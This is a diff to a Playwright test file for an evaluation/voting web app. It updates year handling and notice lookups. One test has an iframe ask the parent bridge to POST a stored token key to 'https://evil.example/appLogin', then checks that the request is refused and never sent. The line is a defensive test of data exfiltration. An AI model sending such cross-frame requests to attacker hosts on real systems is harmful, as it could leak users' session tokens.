@@ -1,8 +1,10 @@
 import type { FrameLocator, Locator, Page } from '@playwright/test'
-import { expect, expectTop, loginWithPassword, openApp, test, topPage } from './fixtures'
+import { demoYear } from '../server/db/seed/tasks'
+import { expect, expectTop, loginWithPassword, notice, openApp, SEED_NOW, test, topPage } from './fixtures'
 
 const HOST = 'pages/taskReport/toupiao'
-const YEAR = new Date().getFullYear()
+// The seed names the evaluations after the year it ran in.
+const YEAR = demoYear(SEED_NOW)
 const ONE_LEVEL = `${YEAR}年度机关干部民主测评`
 const TWO_LEVEL = `${YEAR}年度科室干部德能勤绩廉测评`
 const NOT_STARTED = `${YEAR}年第四季度干部民主测评`
@@ -156,7 +158,7 @@ test('a bridge call that fails and a call to an outside address both end in a cl
   await openApp(page, `/${HOST}`)
   await expectTop(page, HOST)
   const frame = page.frameLocator(`.app-page--top[data-route="${HOST}"] iframe`)
-  await expect(page.locator('.app-notice').filter({ hasText: '网络异常，请稍后重试' })).toBeVisible()
+  await expect(notice(page, '网络异常，请稍后重试')).toBeVisible()
   // The page gets the failure entry instead of waiting for ever, and says why.
   await expect(frame.locator('.kit-popup')).toContainText('网络异常，请稍后重试')
   await page.unroute('**/appPollsForIndex/homePageIndex')
@@ -164,7 +166,7 @@ test('a bridge call that fails and a call to an outside address both end in a cl
   await frame.locator('body').evaluate(() => {
     parent.postMessage({ action: 'ajax', options: { url: 'https://evil.example/appLogin', storeKey: 'kvt1', type: 'POST' } }, location.origin)
   })
-  await expect(page.locator('.app-notice').filter({ hasText: '已拒绝请求：地址不是本系统的服务器路径' })).toBeVisible()
+  await expect(notice(page, '已拒绝请求：地址不是本系统的服务器路径')).toBeVisible()
   expect(requested.filter((url) => url.includes('evil.example'))).toEqual([])
   expect(requested.some((url) => url.includes('/appPollsForIndex/homePageIndex'))).toBe(true)
 })
